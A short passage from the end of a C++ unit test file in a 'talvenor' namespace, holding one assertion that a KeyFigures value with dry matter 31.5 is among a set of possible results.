    EXPECT_NE(std::find(possible.begin(), possible.end(), KeyFigures{.dryMatter = 31.5}), possible.end());
}

}  // namespace
}  // namespace talvenor
